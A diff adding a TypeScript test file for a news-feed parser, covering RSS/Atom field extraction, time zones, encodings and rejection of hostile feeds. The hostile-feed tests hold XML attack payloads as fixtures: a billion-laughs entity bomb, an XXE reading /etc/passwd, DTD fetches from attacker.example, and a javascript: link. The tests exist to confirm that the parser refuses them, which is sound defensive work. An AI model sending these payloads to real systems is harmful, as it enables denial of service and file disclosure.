@@ -1,0 +1,172 @@
+import { describe, expect, it } from 'vitest'
+import { FeedError, parseFeed } from './parse'
+import { toDocument } from './reader'
+import type { SourceState } from './sources'
+import { decodeFeed } from './fetch'
+import { parseFeedTime } from './time'
+
+const FEED_URL = 'https://press.example/feeds/sport.xml'
+const NOW = Date.UTC(2026, 11, 20, 12, 0, 0)
+
+const source: SourceState = {
+  id: 101,
+  name: 'Hespress Sport',
+  iconURL: 'https://press.example/icon.png',
+  feedURL: FEED_URL,
+  descriptionBloc: '#article-body',
+  imgCoverBloc: '.wp-post-image',
+  removeBloc: '.share,#comments',
+  coverPrefixURL: 'https://press.example',
+  notify: false,
+  enabled: true,
+  etag: null,
+  lastModified: null,
+  status: 'new',
+  checkedAt: null,
+  succeededAt: null,
+  failures: 0,
+  nextAt: null,
+  added: 0,
+}
+
+const rss = (item: string, ns = '') =>
+  `<?xml version="1.0" encoding="UTF-8"?><rss version="2.0" ${ns}><channel><title>Sport</title><link>https://press.example/</link>${item}</channel></rss>`
+const atom = (entry: string, base = '') =>
+  `<?xml version="1.0" encoding="utf-8"?><feed xmlns="http://www.w3.org/2005/Atom" ${base}><title>Sport</title><id>urn:x</id>${entry}</feed>`
+
+function docOf(xml: string, timeZone = 'Africa/Casablanca') {
+  const [entry] = parseFeed(xml, FEED_URL, timeZone).entries
+  return { entry, doc: toDocument(entry, source, 42, timeZone, NOW) }
+}
+
+describe('feed entry to news document', () => {
+  const rules = { descriptionBloc: '#article-body', imgCoverBloc: '.wp-post-image', removeBloc: '.share,#comments', coverPrefixURL: 'https://press.example' }
+
+  it.each([
+    {
+      name: 'RSS: zone offset, escaped HTML summary, relative link, image enclosure',
+      xml: rss(`<item><title>Le CSZ s&#8217;impose &amp; rassure</title><link>/sport/csz-impose</link>
+        <description>&lt;p&gt;Victoire &lt;b&gt;nette&lt;/b&gt;&lt;/p&gt;&lt;p&gt;au stade.&lt;/p&gt;&lt;script&gt;x()&lt;/script&gt;</description>
+        <pubDate>Sat, 19 Dec 2026 10:00:00 +0100</pubDate><guid isPermaLink="false">a-1</guid>
+        <enclosure url="/img/csz.jpg" type="image/jpeg" length="1"/></item>`),
+      want: { title: 'Le CSZ s’impose & rassure', link: 'https://press.example/sport/csz-impose', smallDescription: 'Victoire nette au stade.', date: '2026-12-19 10:00:00.000', coverURL: 'https://press.example/img/csz.jpg' },
+      guid: 'a-1',
+    },
+    {
+      name: 'RSS: no summary, GMT, CDATA title, Media RSS picture',
+      xml: rss(
+        `<item><title><![CDATA[Mercato : <i>deux</i> pistes]]></title><link>https://press.example/m</link><pubDate>Fri, 18 Dec 2026 23:30:00 GMT</pubDate>
+        <media:content url="https://cdn.example/m.png" medium="image"/></item>`,
+        'xmlns:media="http://search.yahoo.com/mrss/"',
+      ),
+      want: { title: 'Mercato : deux pistes', link: 'https://press.example/m', smallDescription: '', date: '2026-12-19 00:30:00.000', coverURL: 'https://cdn.example/m.png' },
+    },
+    {
+      name: 'RSS: a time without zone is the club clock; an audio enclosure is no cover; content:encoded stands in',
+      xml: rss(
+        `<item><title>Podcast</title><link>https://press.example/p</link><pubDate>Sat, 19 Dec 2026 21:15:00</pubDate>
+        <content:encoded><![CDATA[<div>Le <a href="/x">débat</a></div>]]></content:encoded><enclosure url="https://press.example/p.mp3" type="audio/mpeg"/></item>`,
+        'xmlns:content="http://purl.org/rss/1.0/modules/content/"',
+      ),
+      want: { title: 'Podcast', smallDescription: 'Le débat', date: '2026-12-19 21:15:00.000', coverURL: '' },
+    },
+    {
+      name: 'RSS: Dublin Core date, guid as the link',
+      xml: rss(`<item><title>Brève</title><guid>https://press.example/b</guid><dc:date>2026-12-19T08:00:00Z</dc:date></item>`, 'xmlns:dc="http://purl.org/dc/elements/1.1/"'),
+      want: { link: 'https://press.example/b', date: '2026-12-19 09:00:00.000' },
+    },
+    {
+      name: 'Atom: UTC time, HTML summary, relative link against xml:base',
+      xml: atom(
+        `<entry xml:base="/actu/"><id>tag:press.example,2026:1</id><title type="html">Le &lt;em&gt;derby&lt;/em&gt;</title>
+        <link rel="alternate" type="text/html" href="derby-csz"/><link rel="enclosure" type="image/png" href="/img/d.png"/>
+        <published>2026-12-19T17:45:10Z</published><updated>2026-12-19T18:00:00Z</updated>
+        <summary type="html">&lt;p&gt;Un match &lt;strong&gt;fou&lt;/strong&gt;.&lt;/p&gt;</summary></entry>`,
+      ),
+      want: { title: 'Le derby', link: 'https://press.example/actu/derby-csz', smallDescription: 'Un match fou.', date: '2026-12-19 18:45:10.000', coverURL: 'https://press.example/img/d.png' },
+      guid: 'tag:press.example,2026:1',
+    },
+    {
+      name: 'Atom: offset time in another club zone, XHTML content and no summary',
+      xml: atom(`<entry><id>urn:2</id><title>Analyse</title><link href="https://press.example/a"/><updated>2026-12-19T10:00:00+05:30</updated>
+        <content type="xhtml"><div xmlns="http://www.w3.org/1999/xhtml"><p>Un <b>pressing</b></p><p>haut.</p></div></content></entry>`),
+      zone: 'Europe/Paris',
+      want: { title: 'Analyse', link: 'https://press.example/a', smallDescription: 'Un pressing haut.', date: '2026-12-19 05:30:00.000', coverURL: '' },
+    },
+  ])('$name', ({ xml, want, guid, zone }) => {
+    const { entry, doc } = docOf(xml, zone)
+    expect(doc).toMatchObject({ id: 42, sourceId: 101, views: 0, sourceName: 'Hespress Sport', sourceIconURL: 'https://press.example/icon.png', ...rules, ...want })
+    expect(doc).not.toHaveProperty('fullDescription')
+    if (guid) expect(entry.guid).toBe(guid)
+  })
+
+  it('bounds a long summary at a word with an ellipsis, and a missing time is the reading time', () => {
+    const long = Array.from({ length: 120 }, (_, i) => `mot${i}`).join(' ')
+    const { doc } = docOf(rss(`<item><title>T</title><link>https://press.example/l</link><description>${long}</description></item>`))
+    const s = doc.smallDescription as string
+    expect(s.length).toBeLessThanOrEqual(300)
+    expect(s.endsWith('…')).toBe(true)
+    expect(long.startsWith(s.slice(0, -1))).toBe(true)
+    expect(doc.date).toBe('2026-12-20 13:00:00.000')
+  })
+
+  it('takes a time ahead of the clock as the reading time', () => {
+    const { doc } = docOf(rss(`<item><title>T</title><link>https://press.example/f</link><pubDate>Fri, 01 Jan 2100 00:00:00 GMT</pubDate></item>`))
+    expect(doc.date).toBe('2026-12-20 13:00:00.000')
+  })
+})
+
+describe('hostile and broken feeds', () => {
+  const laughs = `<?xml version="1.0"?><!DOCTYPE lolz [<!ENTITY lol "lol"><!ENTITY lol1 "&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;">
+    <!ENTITY lol2 "&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;"><!ENTITY lol3 "&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;">]>
+    <rss version="2.0"><channel><item><title>&lol3;</title><link>https://press.example/x</link></item></channel></rss>`
+
+  it.each([
+    ['billion laughs', laughs, 'entities refused'],
+    ['an external entity', `<!DOCTYPE rss [<!ENTITY xxe SYSTEM "file:///etc/passwd">]><rss><channel><item><title>&xxe;</title></item></channel></rss>`, 'entities refused'],
+    ['a parameter entity', `<!DOCTYPE rss [<!ENTITY % p SYSTEM "http://attacker.example/p.dtd"> %p;]><rss/>`, 'entities refused'],
+    ['an entity of an outside DTD', `<!DOCTYPE rss SYSTEM "http://attacker.example/rss.dtd"><rss><channel><item><title>&xxe;</title></item></channel></rss>`, 'malformed: '],
+    ['an unclosed element', rss('<item><title>T</title>'), 'malformed: '],
+    ['an HTML page', '<!DOCTYPE html><html><body><p>Hello<br></body></html>', 'malformed: '],
+    ['an empty answer', '', 'malformed: '],
+    ['some other XML', '<html xmlns="http://www.w3.org/1999/xhtml"><body/></html>', 'not a feed'],
+  ])('%s is a FeedError', (_name, xml, message) => {
+    let error: unknown
+    try {
+      parseFeed(xml, FEED_URL, 'Africa/Casablanca')
+    } catch (e) {
+      error = e
+    }
+    expect(error).toBeInstanceOf(FeedError)
+    expect((error as Error).message.startsWith(message)).toBe(true)
+  })
+
+  it('keeps only http(s) links and covers', () => {
+    const [e] = parseFeed(
+      rss(`<item><title>T</title><link>javascript:alert(1)</link><enclosure url="data:image/png;base64,AA" type="image/png"/></item>`),
+      FEED_URL,
+      'UTC',
+    ).entries
+    expect([e.link, e.cover]).toEqual(['', ''])
+  })
+})
+
+describe('feed bytes and times', () => {
+  it.each([
+    ['declared ISO-8859-1', Buffer.from('<?xml version="1.0" encoding="ISO-8859-1"?><rss>Écho</rss>', 'latin1'), null, 'Écho'],
+    ['charset of the answer', Buffer.from('<rss>Écho</rss>', 'latin1'), 'application/rss+xml; charset=iso-8859-1', 'Écho'],
+    ['UTF-8 by default', Buffer.from('<rss>Écho</rss>', 'utf8'), 'text/xml', 'Écho'],
+  ])('%s', (_n, bytes, type, text) => expect(decodeFeed(bytes, type)).toContain(text))
+
+  it('refuses bytes that are not in the encoding', () => {
+    expect(() => decodeFeed(Buffer.from([0x3c, 0x72, 0xff, 0xfe, 0x3e, 0x41]), 'text/xml; charset=utf-8')).toThrow(/not utf-8/)
+  })
+
+  it.each([
+    ['Sat, 19 Dec 2026 10:00:00 +0100', 'Africa/Casablanca', '2026-12-19T09:00:00.000Z'],
+    ['2026-12-19T10:00:00', 'Europe/Paris', '2026-12-19T09:00:00.000Z'],
+    ['2026-07-19 10:00:00', 'Europe/Paris', '2026-07-19T08:00:00.000Z'],
+    ['19 Dec 2026 10:00', 'Africa/Casablanca', '2026-12-19T09:00:00.000Z'],
+    ['demain', 'UTC', null],
+  ])('%s in %s', (text, zone, iso) => expect(parseFeedTime(text, zone)?.toISOString() ?? null).toBe(iso))
+})
